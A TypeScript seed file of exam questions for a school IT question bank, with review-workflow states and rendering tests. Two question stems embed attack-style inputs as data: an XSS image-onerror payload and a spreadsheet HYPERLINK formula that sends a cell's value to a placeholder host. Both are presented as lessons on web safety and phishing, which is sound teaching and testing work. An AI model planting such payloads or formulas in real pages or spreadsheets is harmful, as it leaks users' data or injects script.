import { fb, mt, sa, sc, tf, type SeedQuestion } from "./build";

// Questions whose text tests how screens treat what teachers type: markup, formulas, Devanagari
// and the longest stem the form allows. Each is still a question a teacher would set.

export const htmlInStem: SeedQuestion = sc(
  "xi-c3-impressive-web-designing",
  "A page contains <img src=x onerror=alert('XSS')>. The file x does not exist. What does the browser do?",
  [
    "Shows the text of the tag on the page",
    "Runs the code in the onerror attribute",
    "Reloads the page",
    "Downloads the file x",
  ],
  "b",
  "When an image fails to load the browser fires its error event, so the onerror code runs. This is why pages must never insert text from users as HTML.",
);

export const formulaStem: SeedQuestion = tf(
  "xi-c4-cyber-law",
  '=HYPERLINK("http://marks-portal.example/login?id="&A2,"Click to see your marks") A spreadsheet cell shared with students contains this text. Opening such links from unknown senders is safe.',
  false,
  "A cell that begins with = runs as a formula; this one builds a link that sends data elsewhere. It is a phishing trap.",
);

export const marathiStem: SeedQuestion = sc(
  "xi-c4-cyber-law",
  "माहिती तंत्रज्ञान कायदा, 2000 यात कोणत्या वर्षी सुधारणा करण्यात आली?",
  ["2004", "2008", "2012", "2015"],
  "b",
  "माहिती तंत्रज्ञान (सुधारणा) कायदा 2008 मध्ये मंजूर झाला. त्यात ओळख चोरी आणि सायबर दहशतवाद यांसारखे गुन्हे जोडले गेले.",
);

export const MAX_STEM = 4000;

// A Board-style "read the following and answer" passage with a register printout, exactly as
// long as the form allows.
function registerStem(): string {
  const intro =
    "Read the following and answer. The library of a junior college keeps its issue register in a table BOOK_ISSUE(issue_id, acc_no, title, member_id, issue_date, return_date). The librarian printed the register for the first week of July:\n\n";
  const question =
    "\n\n(a) Name a field that can be the primary key of BOOK_ISSUE. (b) Which rows have no return_date yet, and what value does the database store there? (c) Write the SQL query that lists the titles issued to member M-1107.";
  const titles = [
    "Information Technology XI",
    "Programming in C",
    "Web Design Basics",
    "Database Concepts",
    "Cyber Law Made Simple",
    "Introduction to Linux",
    "HTML5 and CSS3",
    "Computer Fundamentals",
  ];
  const header =
    "issue_id | acc_no | title                        | member_id | issue_date | return_date";
  const row = (i: number) => {
    const day = String(1 + (i % 7)).padStart(2, "0");
    const back = i % 5 === 3 ? "NULL" : `2026-07-${String(8 + (i % 7)).padStart(2, "0")}`;
    return `I-${2301 + i}   | ${String(40512 + i * 7).padEnd(6)} | ${titles[i % titles.length]!.padEnd(28)} | M-${String(1101 + (i % 13)).padEnd(7)} | 2026-07-${day} | ${back}`;
  };
  const compose = (rows: string[], rule: number) =>
    `${intro}${header}\n${"-".repeat(rule)}\n${rows.join("\n")}${question}`;
  const rows: string[] = [];
  while (compose([...rows, row(rows.length)], 1).length <= MAX_STEM) rows.push(row(rows.length));
  // The rule under the header takes up what is left, so the stem ends exactly at the limit.
  return compose(rows, 1 + MAX_STEM - compose(rows, 1).length);
}

export const longStem: SeedQuestion = sa(
  "xi-c2-introduction-to-dbms",
  registerStem(),
  "(a) issue_id, because every issue has its own number (acc_no repeats when a book is issued again).\n(b) The rows whose return_date is NULL: the book is still out. NULL means no value, not zero.\n(c) SELECT title FROM BOOK_ISSUE WHERE member_id = 'M-1107';",
  [
    ["Primary key with a reason", 1],
    ["NULL rows identified and explained", 1],
    ["Correct SELECT with WHERE", 1],
  ],
  "A primary key must be unique in every row; NULL marks a missing value.",
);

// Work in progress at the school, in the states a bank passes through.
export const inProgress = {
  // Meera's own draft, not yet sent.
  draftOwn: sc(
    "xi-c2-introduction-to-dbms",
    "Which constraint makes sure that a column never holds an empty value?",
    ["UNIQUE", "NOT NULL", "DEFAULT", "CHECK"],
    "b",
    "NOT NULL refuses rows that leave the column empty; UNIQUE still allows one NULL in many databases.",
  ),
  // Rohan's draft that Meera sent back.
  draftChangesRequested: fb(
    "xii-c3-advanced-javascript",
    "The ____ method of an array adds an element at the end.",
    ["push"],
    "push()",
  ),
  // Waiting for a reviewer; written by Rohan.
  inReviewOther: tf(
    "xi-c1-basics-of-it",
    "The Linux command cp copies a file from one place to another.",
    true,
    "cp source destination makes a copy; mv moves or renames the file instead.",
  ),
  // Approved by Meera, waiting to be published; written by Rohan.
  inReviewApproved: sc(
    "xii-c5-server-side-scripting-php",
    "Which PHP function starts a session or resumes the current one?",
    ["session_begin()", "start_session()", "session_start()", "session_open()"],
    "c",
    "session_start() must be called before any output is sent to the browser.",
  ),
  // Meera's own question in review: she may neither approve it nor publish it alone.
  inReviewOwn: mt(
    "xi-c3-impressive-web-designing",
    "Match the list tags with the list they make.",
    ["<ol>", "<ul>", "<dl>", "<li>"],
    ["An item of a list", "A description list", "A bulleted list", "A numbered list"],
    [4, 3, 2, 1],
    "<dl> pairs terms (<dt>) with descriptions (<dd>); <li> is an item of <ol> or <ul>.",
  ),
  // Imported without outcome keys: the service's check blocks it until that is fixed.
  inReviewFinding: tf(
    "xii-c2-introduction-to-seo",
    "A sitemap helps search engine crawlers find the pages of a website.",
    true,
    "An XML sitemap lists the pages a site wants crawled.",
  ),
  // Published, then corrected: version 1 stays as the superseded one.
  supersededV1: sc(
    "xi-c1-basics-of-it",
    "Which device converts digital signals into analog signals for telephone lines?",
    ["Router", "Modem", "Hub", "Switch"],
    "b",
    "A modem modulates.",
  ),
  supersededV2: sc(
    "xi-c1-basics-of-it",
    "Which device converts digital signals into analog signals to send them over telephone lines, and back again?",
    ["Router", "Modem", "Hub", "Switch"],
    "b",
    "A modem (modulator-demodulator) modulates digital data into analog signals and demodulates them at the other end.",
  ),
  // Published, with a newer draft being prepared.
  publishedWithDraftV1: tf(
    "xii-c6-e-commerce-and-e-governance",
    "RTGS is used for transferring large amounts of money in real time.",
    true,
    "Real Time Gross Settlement moves each payment as it happens.",
  ),
  publishedWithDraftV2: tf(
    "xii-c6-e-commerce-and-e-governance",
    "RTGS transfers money between banks one payment at a time, in real time, for amounts of 2 lakh rupees and above.",
    true,
    "Real Time Gross Settlement settles each payment individually as it happens; the minimum amount is 2 lakh rupees.",
  ),
  // Section 66A of the IT Act was struck down in 2015.
  retired: sc(
    "xi-c4-cyber-law",
    "Which section of the IT Act punishes sending offensive messages through a communication service?",
    ["Section 43", "Section 66A", "Section 67", "Section 72"],
    "b",
    "Section 66A dealt with offensive messages.",
  ),
};
